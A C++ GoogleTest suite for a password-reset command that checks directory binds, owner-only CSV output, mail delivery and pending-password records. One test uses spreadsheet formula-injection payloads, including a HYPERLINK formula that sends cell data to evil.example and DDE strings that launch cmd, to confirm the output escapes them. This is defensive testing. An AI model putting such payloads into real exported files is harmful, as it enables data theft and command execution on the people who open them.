// reset-password against a private directory (the provisioning service
// carrying the changes out there), an IAM stand-in and a real mail server.
#include "commands/reset_password.hpp"

#include <gtest/gtest.h>
#include <sys/stat.h>

#include <filesystem>

#include "fake/directory_admin.hpp"
#include "fake/ferroxapi_service.hpp"
#include "fake/provisioning_directory.hpp"
#include "manager/directory.hpp"
#include "manager/kel_user_manager.hpp"
#include "openapi/iam/client.hpp"
#include "support/clock.hpp"
#include "support/console.hpp"
#include "support/csv.hpp"
#include "testing/accounts_testing.hpp"
#include "testing/directory_sandbox.hpp"
#include "testing/iam_stand_in.hpp"
#include "testing/smtp_sandbox.hpp"

namespace ferroxctl {
namespace {

namespace fxm = ::morna::ferroxapi;
using json = nlohmann::json;

// The directory's starting entry for abc-jdoe. Its password is the one that must stop working
// after a reset.
const char* kAccount = R"(dn: CN=abc-jdoe,OU=People,dc=ad,dc=kel,dc=example
objectClass: top
objectClass: person
objectClass: organizationalPerson
objectClass: user
cn: abc-jdoe
sn: Doe
mail: jane.doe@abc.morna.example
userPassword: old-ad-password#
)";

class ResetPassword : public ::testing::Test {
 protected:
  static void SetUpTestSuite() { slapd = new ferroxtest::PrivateSlapd(kAccount); }
  static void TearDownTestSuite() {
    delete slapd;
    slapd = nullptr;
  }
  void SetUp() override {
    auto s = smtp.settings();
    s.adHost = slapd->info().host;
    s.adPort = slapd->info().port;
    setSettings(s);
    instance = ferroxtest::directoryOf(*slapd);
    ferroxtest::carryOutIn(ferrox, instance);
    ASSERT_TRUE(ferrox.start({}));
    auto ad = getAdConnection(slapd->info().adUsername, slapd->info().adPassword);
    ASSERT_TRUE(ad) << ad.error().message;
    users = ferroxtest::accountManager(iam, ferrox, std::move(*ad),
                                       {.console = console, .clock = clock});
    for (const char* name : {"abc-jdoe", "abc-info", "jdoe"})
      iam.on(
          std::string("GET /usermgr/user/") + name + "/service/Mailbox",
          {{200, json({{"mail", std::string(name) + "@abc.morna.example"}, {"displayName", name}})
                     .dump()}});
    old = std::filesystem::current_path();
    std::filesystem::create_directories(work / "tmp");
    std::filesystem::current_path(work.path());
  }
  void TearDown() override {
    std::filesystem::current_path(old);
    setSettings(Settings::builtIn());
  }
  ResetPasswordOptions opts(bool mail = true) {
    ResetPasswordOptions o;
    o.doNotSendEmails = !mail;
    o.smtp = {smtp.info().from, smtp.info().username, smtp.info().password};
    o.workDir = ferroxtest::requiredEnv("FERROXCTL_SOURCE_DIR");
    return o;
  }
  // The CSV's rows as column → value.
  std::vector<std::map<std::string, std::string>> rows() {
    std::string text = ferroxtest::slurp(work / "tmp/reset-password-output.csv");
    auto table = parseCsv(text, "reset-password-output.csv");
    EXPECT_TRUE(table) << table.error().message;
    if (!table) return {};
    std::vector<std::map<std::string, std::string>> out;
    for (const auto& line : table->rows) {
      std::map<std::string, std::string> row;
      for (size_t c = 0; c < table->header.size(); ++c) row[table->header[c]] = line.cells[c];
      out.push_back(row);
    }
    return out;
  }
  bool binds(const std::string& dn, const std::string& password) {
    return ferroxsandbox::tryBind(instance.uri, instance.caFile, dn, password).has_value();
  }

  static ferroxtest::PrivateSlapd* slapd;
  ferroxtest::PrivateSmtp smtp;
  ferroxtest::IamStandIn iam;
  ferroxsandbox::FerroxapiService ferrox;
  ferroxsandbox::DirectoryInstance instance;
  StringConsole console;
  FakeClock clock;
  // Declared after the services, console and clock it was given, so it is destroyed before them.
  std::unique_ptr<KelUserManager> users;
  ferroxtest::TempDir work;
  std::filesystem::path old;
};
ferroxtest::PrivateSlapd* ResetPassword::slapd = nullptr;

TEST_F(ResetPassword, NewPasswordsAreRecordedOwnerOnlySetAndMailedToTheOwner) {
  ASSERT_TRUE(ResetPasswords(*users, {"abc-jdoe"}, opts(), console, clock)) << console.output();
  auto r = rows();
  ASSERT_EQ(r.size(), 1u);
  std::string ad = r[0]["AdPassword"], ldap = r[0]["LdapPassword"];
  EXPECT_EQ(r[0]["Username"], "abc-jdoe");
  EXPECT_EQ(r[0]["PrimaryKelid"], "jdoe");
  EXPECT_EQ(r[0]["OrgKey"], "abc");
  EXPECT_EQ(ad.size(), 32u);
  EXPECT_NE(ad, ldap);
  struct stat st {};
  ASSERT_EQ(stat((work / "tmp/reset-password-output.csv").c_str(), &st), 0);
  EXPECT_EQ(st.st_mode & 0777, 0600);
  std::string dn = "CN=abc-jdoe,OU=People,dc=ad,dc=kel,dc=example";
  EXPECT_TRUE(binds(dn, ad));
  EXPECT_FALSE(binds(dn, "old-ad-password#"));
  EXPECT_TRUE(binds("cn=abc-jdoe," + instance.accountsPeople(), ldap));
  auto mails = smtp.info().mails();
  ASSERT_EQ(mails.size(), 1u);
  EXPECT_EQ(mails[0]["rcpt_tos"][0], "jdoe@" + settings().institutionMailDomain);
  std::string body = ferroxtest::mailBody(mails[0]["content"]);
  EXPECT_NE(body.find(ad), std::string::npos);
  EXPECT_NE(body.find(ldap), std::string::npos);
  EXPECT_EQ(console.output().find(ad), std::string::npos) << "no password on the console";
  EXPECT_EQ(console.output(), "Processing user: abc-jdoe\n");
}

TEST_F(ResetPassword, NamesFromTheAnswerCannotRunAFormulaInThePasswordFile) {
  const std::string hostile[] = {"=HYPERLINK(\"http://evil.example/?\"&G2,\"open\")",
                                 "+1+cmd|' /C calc'!A0", "@SUM(1+1)*cmd|' /C calc'!A0"};
  for (const auto& name : hostile) {
    iam.on("GET /usermgr/user/abc-jdoe/service/Mailbox",
           {{200, json({{"mail", "jane.doe@abc.morna.example"}, {"displayName", name}}).dump()}});
    ASSERT_TRUE(ResetPasswords(*users, {"abc-jdoe"}, opts(false), console, clock))
        << console.output();
    auto r = rows();
    ASSERT_EQ(r.size(), 1u);
    bool seen = false;
    for (const auto& [column, cell] : r[0]) {
      EXPECT_TRUE(cell.empty() || std::string_view("=+-@\t\r").find(cell[0]) == std::string::npos)
          << column << ": " << cell;
      seen = seen || cell == "'" + name;
    }
    EXPECT_TRUE(seen) << "the name is kept behind its mark: " << name;
  }
}

TEST_F(ResetPassword, NothingIsWrittenOrChangedWhenALookupFailsOrANameHasNoOwner) {
  iam.on("GET /usermgr/user/abc-busy/service/Mailbox", {{500, "busy"}});
  iam.on("GET /usermgr/user/abc-none/service/Mailbox", {{404, ""}});
  struct Case {
    std::vector<std::string> accounts;
    bool mail;
    std::string message;
  } cases[] = {
      {{"abc-jdoe", "abc-busy"},
       true,
       "Failed to retrieve mailbox: Iam method Get Mailbox return error with status code 500 and "
       "message busy\n\n"},
      {{"abc-jdoe", "abc-none"},
       true,
       "Failed to retrieve mailbox: the account abc-none has no mailbox; nothing was written or "
       "changed.\n"},
      {{"abc-jdoe", "a-b-c"},
       true,
       "Do not know where to send emails to, since this is not an org mailbox.\n"},
      {{"abc-jdoe", "abc-half"},
       false,
       "Failed to retrieve mailbox: Iam request ReadMailbox1: the answer is not a Mailbox "
       "record: \"mail\" is missing\n"},
  };
  iam.on("GET /usermgr/user/abc-half/service/Mailbox", {{200, R"({"displayName":"Half"})"}});
  iam.on("GET /usermgr/user/a-b-c/service/Mailbox", {{200, R"({"mail":"x@abc.morna.example"})"}});
  for (const auto& c : cases) {
    auto r = ResetPasswords(*users, c.accounts, opts(c.mail), console, clock);
    ASSERT_FALSE(r);
    EXPECT_EQ(r.error().message, c.message);
  }
  EXPECT_FALSE(std::filesystem::exists(work / "tmp/reset-password-output.csv"));
  EXPECT_TRUE(ferrox.queue().empty());
  EXPECT_TRUE(smtp.info().mails().empty());
}

TEST_F(ResetPassword, WithoutMailsAnyAccountGoesAndNoArgumentWritesTheHeaderOnly) {
  ASSERT_TRUE(ResetPasswords(*users, {"jdoe"}, opts(false), console, clock));
  EXPECT_NE(console.output().find("This is not a morna org mailbox.\n"), std::string::npos);
  EXPECT_EQ(rows().size(), 1u);
  EXPECT_EQ(ferrox.queue().size(), 1u);
  EXPECT_TRUE(smtp.info().mails().empty());

  ASSERT_TRUE(ResetPasswords(*users, {}, opts(), console, clock));
  EXPECT_TRUE(rows().empty());
  std::string text = ferroxtest::slurp(work / "tmp/reset-password-output.csv");
  EXPECT_EQ(std::count(text.begin(), text.end(), '\n'), 1) << text;
}

TEST_F(ResetPassword, AFailedMailSaysWhoseNewPasswordsAreSet) {
  auto o = opts();
  o.smtp.Password.clear();
  auto r = ResetPasswords(*users, {"abc-jdoe", "abc-info"}, o, console, clock);
  ASSERT_FALSE(r);
  EXPECT_EQ(
      r.error().message,
      "Failed to send confirmation email: One of smtpUser, smtpPassword, smtpFromEmailAddress is "
      "not defined in the config file.\n\nThe new passwords of abc-jdoe are set (see "
      "tmp/reset-password-output.csv).\n");
  EXPECT_EQ(rows().size(), 2u) << "the file lists every account of the run";
  EXPECT_EQ(ferrox.queue().size(), 1u);
}

// sync mailbox keeps the passwords of mailboxes whose owners were not mailed
// them pending, and names each with "run reset-password NAME". A reset of
// such a mailbox ends its reminder once the owner has the new passwords (or,
// without mails, once they are in the output file); a failed mail leaves
// the new ones pending instead of the old ones, which no longer work. Other
// mailboxes' rows stay as they were.
TEST_F(ResetPassword, ResetAccountsLeaveThePendingFileOnceTheirOwnersHaveTheNewPasswords) {
  const std::string pendingFile = work / mailbox::kPendingPasswordFile;
  const std::string other = "ksmith,abc-ksmith,other-ad-pending#,other-ldap-pending#\n";
  const struct {
    const char* name;
    bool mail, mailFails;
    bool pendingAfter;  // abc-jdoe's row, with the new passwords
  } cases[] = {
      {"mailed", true, false, false},
      {"without mails", false, false, false},
      {"the mail fails", true, true, true},
  };
  for (const auto& c : cases) {
    ferroxtest::spit(pendingFile,
                     "primary_kelid,mailbox_kelid,mailbox_password,ldap_password\n"
                     "jdoe,abc-jdoe,old-ad-pending#,old-ldap-pending#\n" +
                         other);
    auto o = opts(c.mail);
    if (c.mailFails) o.smtp.Password.clear();
    auto r = ResetPasswords(*users, {"abc-jdoe"}, o, console, clock);
    ASSERT_EQ(r.has_value(), !c.mailFails) << c.name << ": " << console.output();
    auto set = rows();
    ASSERT_EQ(set.size(), 1u) << c.name;
    const std::string newRow =
        "jdoe,abc-jdoe," + set[0]["AdPassword"] + "," + set[0]["LdapPassword"] + "\n";
    const std::string pending = ferroxtest::slurp(pendingFile);
    EXPECT_EQ(pending.find("old-ad-pending#"), std::string::npos) << c.name << ": " << pending;
    EXPECT_EQ(pending.find(newRow) != std::string::npos, c.pendingAfter)
        << c.name << ": " << pending;
    EXPECT_NE(pending.find(other), std::string::npos) << c.name << ": " << pending;
    EXPECT_EQ(mailbox::MailboxesWithPendingPasswords(pendingFile).size(), c.pendingAfter ? 2u : 1u)
        << c.name;
    struct stat st {};
    ASSERT_EQ(stat(pendingFile.c_str(), &st), 0);
    EXPECT_EQ(st.st_mode & 0777, 0600) << c.name;
    EXPECT_EQ(console.output().find(set[0]["AdPassword"]), std::string::npos) << c.name;
  }
}

}  // namespace
}  // namespace ferroxctl
